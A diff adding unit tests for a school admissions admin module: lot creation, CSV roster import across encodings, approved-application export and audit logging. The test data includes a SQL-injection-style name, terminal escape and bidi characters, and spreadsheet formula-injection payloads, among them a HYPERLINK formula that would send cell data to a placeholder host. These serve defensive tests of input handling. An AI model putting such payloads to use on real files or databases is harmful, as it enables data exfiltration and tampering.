@@ -1,0 +1,213 @@
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { existsSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { join } from 'node:path';
+import { addLot, AdminError, exportApproved, EXPORT_COLUMNS, importAdmissions, listApplications, releaseBinding } from './admin';
+import { parseCsv } from './csv';
+import { Repository } from '../storage/repository';
+import { makeSampleJpeg } from '../cards/sample_jpeg';
+import { pdfText, tempDir } from '../testing/test_support';
+
+let dir: string;
+let repo: Repository;
+beforeEach(() => {
+  dir = tempDir();
+  repo = new Repository(join(dir, 'admin.sqlite'));
+});
+afterEach(() => {
+  repo.close();
+  rmSync(dir, { recursive: true, force: true });
+});
+
+describe('addLot', () => {
+  it('stores the lot in capitals and the school name tidied', () => {
+    expect(addLot(repo, ' lot2024abc ', '  Sunrise   Academy ')).toEqual({ lot: 'LOT2024ABC', outcome: 'added' });
+    expect(repo.findLot('LOT2024ABC')).toEqual({ lot: 'LOT2024ABC', schoolName: 'Sunrise Academy' });
+    expect(addLot(repo, 'LOT2024ABC', 'Sunrise High')).toEqual({ lot: 'LOT2024ABC', outcome: 'updated' });
+    expect(repo.findLot('LOT2024ABC')?.schoolName).toBe('Sunrise High');
+  });
+
+  it.each([
+    ['nine characters', 'LOT202412', 'School'],
+    ['eleven characters', 'LOT20241234', 'School'],
+    ['a space inside', 'LOT 2024AB', 'School'],
+    ['an empty school name', 'LOT2024ABC', '   '],
+    ['an escape sequence in the school name', 'LOT2024ABC', 'Sunrise \u001b[2J Academy'],
+    ['a NUL in the school name', 'LOT2024ABC', 'Sunrise\u0000'],
+    ['a C1 control in the school name', 'LOT2024ABC', 'Sunrise \u009b Academy'],
+    ['a lost character in the school name', 'LOT2024ABC', 'Sunrise Acad\ufffdmy'],
+  ])('refuses %s', (_label, lot, school) => {
+    expect(() => addLot(repo, lot, school)).toThrow(AdminError);
+    expect(repo.listLots()).toEqual([]);
+  });
+});
+
+describe('importAdmissions', () => {
+  beforeEach(() => {
+    addLot(repo, 'LOT2024ABC', 'Sunrise Academy');
+  });
+
+  it('reads the first column, trims, uppercases and counts what it skipped', () => {
+    const csv = '\ufeffAdmission number,Name\r\n adm100 ,Amina\r\nADM101,"Doe, John"\r\n\r\nadm100,Again\r\n"adm102"\r\n,\r\n';
+    expect(importAdmissions(repo, 'lot2024abc', csv)).toEqual({ added: 3, alreadyRegistered: 0, duplicatesInFile: 1, blank: 2, headerSkipped: true });
+    for (const adm of ['ADM100', 'ADM101', 'ADM102']) expect(repo.hasAdmission('LOT2024ABC', adm)).toBe(true);
+    expect(repo.hasAdmission('LOT2024ABC', 'ADMISSION NUMBER')).toBe(false);
+
+    expect(importAdmissions(repo, 'LOT2024ABC', 'ADM102\nADM103\n')).toMatchObject({ added: 1, alreadyRegistered: 1, headerSkipped: false });
+  });
+
+  it('treats a first row without a column name as data', () => {
+    expect(importAdmissions(repo, 'LOT2024ABC', 'ADM200\nADM201')).toMatchObject({ added: 2, headerSkipped: false });
+    expect(repo.hasAdmission('LOT2024ABC', 'ADM200')).toBe(true);
+  });
+
+  it('refuses an unknown lot and an overlong number, adding nothing', () => {
+    expect(() => importAdmissions(repo, 'NOSUCHLOT1', 'ADM1')).toThrow(/does not exist/);
+    expect(() => importAdmissions(repo, 'LOT2024ABC', `ADM1\n${'X'.repeat(31)}`)).toThrow(/^Line 2: .* too long/);
+    expect(repo.hasAdmission('LOT2024ABC', 'ADM1')).toBe(false);
+  });
+
+  const bom16le = (s: string) => Buffer.concat([Buffer.from([0xff, 0xfe]), Buffer.from(s, 'utf16le')]);
+
+  // Files as a spreadsheet or an editor saves them, written here and read back as bytes.
+  it.each([
+    ['UTF-16 with BOM ("Unicode text", tab-separated)', bom16le('Admission number\tName\r\nadm1\tAmina\r\nÖ-2\tZoë\r\n'), ['ADM1', 'Ö-2']],
+    ['UTF-16 BE with BOM', Buffer.concat([Buffer.from([0xfe, 0xff]), Buffer.from('adm1\nadm2\n', 'utf16le').swap16()]), ['ADM1', 'ADM2']],
+    ['UTF-8 with BOM', Buffer.from('\ufeffadm_no\nÖ-1\n'), ['Ö-1']],
+  ])('reads %s', (_label, bytes, expected) => {
+    const file = join(dir, 'roster.csv');
+    writeFileSync(file, bytes);
+    expect(importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toMatchObject({ added: expected.length });
+    for (const adm of expected) expect(repo.hasAdmission('LOT2024ABC', adm)).toBe(true);
+  });
+
+  it.each([
+    ['UTF-16 without BOM', Buffer.from('ADM1\r\nADM2\r\n', 'utf16le'), /^Line 1 holds NUL bytes/],
+    ['Latin-1', Buffer.from('ADM1\nADM2\nM\xdcLLER-3\n', 'latin1'), /^Line 3 holds bytes that are not UTF-8/],
+    ['an unterminated quote', Buffer.from('ADM1\n"ADM2\nADM3\nADM4\n'), /^Line 2: a quoted cell starts here and is never closed/],
+    ['a closed quote that swallows rows', Buffer.from('ADM1\n"ADM2\nADM3"\n'), /^Line 2: the admission number holds the invisible character U\+000A/],
+    ['an escape sequence', Buffer.from('ADM1\nADM\u001b[31m2\n'), /^Line 2: the admission number holds the invisible character U\+001B/],
+    ['a NUL inside UTF-16 with BOM', bom16le('ADM1\r\nADM\u00002\r\n'), /^Line 2: the admission number holds the invisible character U\+0000/],
+    ['a bidi override', Buffer.from('ADM1\n\u202eADM2\n'), /^Line 2: the admission number holds the invisible character U\+202E/],
+    ['a lost character', Buffer.from('ADM1\n\ufffdADM2\n'), /^Line 2: the admission number holds U\+FFFD/],
+  ])('refuses %s, naming the line and adding nothing', (_label, bytes, message) => {
+    const file = join(dir, 'roster.csv');
+    writeFileSync(file, bytes);
+    expect(() => importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toThrow(message);
+    expect(() => importAdmissions(repo, 'LOT2024ABC', readFileSync(file))).toThrow(/Nothing was imported$/);
+    expect(repo.hasAdmission('LOT2024ABC', 'ADM1')).toBe(false);
+  });
+});
+
+describe('listApplications and exportApproved', () => {
+  const tricky = `O'Brien"; DROP TABLE applications; --`;
+
+  function apply(admNo: string, name: string): string {
+    const id = repo.unusedApplicationId();
+    const outcome = repo.saveApplication(
+      id,
+      { lot: 'LOT2024ABC', admNo, name, idNo: `ID-${admNo}`, email: `${admNo}@example.org`, gender: 'Other', phone: '+254 (700) 000-111' },
+      makeSampleJpeg({ size: 64 }),
+      `${'a'.repeat(32)}.pdf`,
+    );
+    expect(outcome.kind).toBe('saved');
+    return id;
+  }
+
+  beforeEach(() => {
+    addLot(repo, 'LOT2024ABC', 'Sunrise; "Academy"');
+    importAdmissions(repo, 'LOT2024ABC', 'ADM1\nADM2\nADM3');
+  });
+
+  it('lists every application with its status, text verbatim', () => {
+    const approvedId = apply('ADM1', tricky);
+    apply('ADM2', 'Zoë Renée');
+    repo.approve(approvedId);
+    expect(listApplications(repo).map((a) => [a.admNo, a.name, a.status])).toEqual([
+      ['ADM1', tricky, 'approved'],
+      ['ADM2', 'Zoë Renée', 'pending'],
+    ]);
+  });
+
+  it('exports only approved applications: a CSV that reads back verbatim, and a print card each', async () => {
+    const first = apply('ADM1', tricky);
+    const second = apply('ADM3', 'Zoë Renée');
+    apply('ADM2', 'Still Pending');
+    repo.approve(first);
+    repo.approve(second);
+
+    const out = join(dir, 'export', 'batch1');
+    const { count, csvPath } = await exportApproved(repo, out);
+    expect(count).toBe(2);
+    const rows = parseCsv(readFileSync(csvPath, 'utf8'));
+    expect(rows[0]).toEqual([...EXPORT_COLUMNS]);
+    const byId = new Map(rows.slice(1).map((r) => [r[0], Object.fromEntries(EXPORT_COLUMNS.map((c, i) => [c, r[i]]))]));
+    expect([...byId.keys()].sort()).toEqual([first, second].sort());
+    expect(byId.get(first)).toMatchObject({
+      lot: 'LOT2024ABC', school_name: 'Sunrise; "Academy"', adm_no: 'ADM1', name: tricky, id_no: 'ID-ADM1',
+      gender: 'Other', phone: '+254 (700) 000-111', card_file: `${first}.pdf`,
+    });
+    expect(byId.get(first)!.approved_at).toMatch(/^\d{4}-\d\d-\d\dT/);
+
+    const card = await pdfText(readFileSync(join(out, `${second}.pdf`)));
+    expect(card).toContain('Zoë Renée');
+    expect(card).toContain(second);
+    expect(card).not.toContain('PREVIEW');
+    expect(existsSync(join(out, 'Still Pending.pdf'))).toBe(false);
+  });
+
+  it('makes formulas in the export inert and leaves plain phone numbers readable', async () => {
+    const formulas = ['=HYPERLINK("http://x.test/?"&A1,"Open")', '@SUM(A1:A9)', '+SUM(A1:A9)', '-1+2', '\t=1+1', '\r=1+1'];
+    addLot(repo, 'LOT2024ABC', formulas[2]);
+    const id = repo.unusedApplicationId();
+    repo.saveApplication(
+      id,
+      { lot: 'LOT2024ABC', admNo: 'ADM1', name: formulas[0], idNo: formulas[3], email: formulas[1], gender: formulas[4], phone: '+254 712 345678' },
+      makeSampleJpeg({ size: 64 }),
+      `${'c'.repeat(32)}.pdf`,
+    );
+    repo.approve(id);
+    // The API refuses a phone like this; the export must not trust the database to hold only what the API let in.
+    const other = repo.unusedApplicationId();
+    repo.saveApplication(
+      other,
+      { lot: 'LOT2024ABC', admNo: 'ADM2', name: 'Plain', idNo: '1', email: 'p@example.org', gender: 'Male', phone: formulas[5] },
+      makeSampleJpeg({ size: 64 }),
+      `${'d'.repeat(32)}.pdf`,
+    );
+    repo.approve(other);
+
+    const { csvPath } = await exportApproved(repo, join(dir, 'out'));
+    const text = readFileSync(csvPath, 'utf8');
+    const rows = parseCsv(text).slice(1);
+    const col = (name: (typeof EXPORT_COLUMNS)[number]) => EXPORT_COLUMNS.indexOf(name);
+    expect(rows[0][col('name')]).toBe(`'${formulas[0]}`);
+    expect(rows[0][col('email')]).toBe(`'${formulas[1]}`);
+    expect(rows[0][col('school_name')]).toBe(`'${formulas[2]}`);
+    expect(rows[0][col('id_no')]).toBe(`'${formulas[3]}`);
+    expect(rows[0][col('gender')]).toBe(`'${formulas[4]}`);
+    expect(rows[0][col('phone')]).toBe('+254 712 345678');
+    expect(rows[1][col('phone')]).toBe(`'${formulas[5]}`);
+    // No cell of the file begins with a formula character.
+    for (const row of rows) for (const cell of row) expect(cell).not.toMatch(/^[=@\t\r-]|^\+(?![0-9][0-9 ()-]*$)/);
+    expect(text).toContain(',+254 712 345678,');
+  });
+});
+
+describe('releaseBinding', () => {
+  it('writes a release to the audit log as the command line, once', () => {
+    addLot(repo, 'LOT2024ABC', 'Sunrise Academy');
+    importAdmissions(repo, 'LOT2024ABC', 'ADM1');
+    const id = repo.unusedApplicationId();
+    repo.saveApplication(
+      id,
+      { lot: 'LOT2024ABC', admNo: 'ADM1', name: 'Ann Lee', idNo: '12345678', email: 'ann@example.org', gender: 'Female', phone: '0700 000111' },
+      makeSampleJpeg({ size: 64 }),
+      `${'a'.repeat(32)}.pdf`,
+    );
+    expect(releaseBinding(repo, id.toLowerCase()).released).toBe(true);
+    expect(releaseBinding(repo, id).released).toBe(false);
+    expect(repo.listAuditEntries(id)).toEqual([
+      { applicationId: id, action: 'released', detail: 'was bound to national ID number 12345678', actor: 'command line', at: expect.any(String) },
+    ]);
+  });
+});
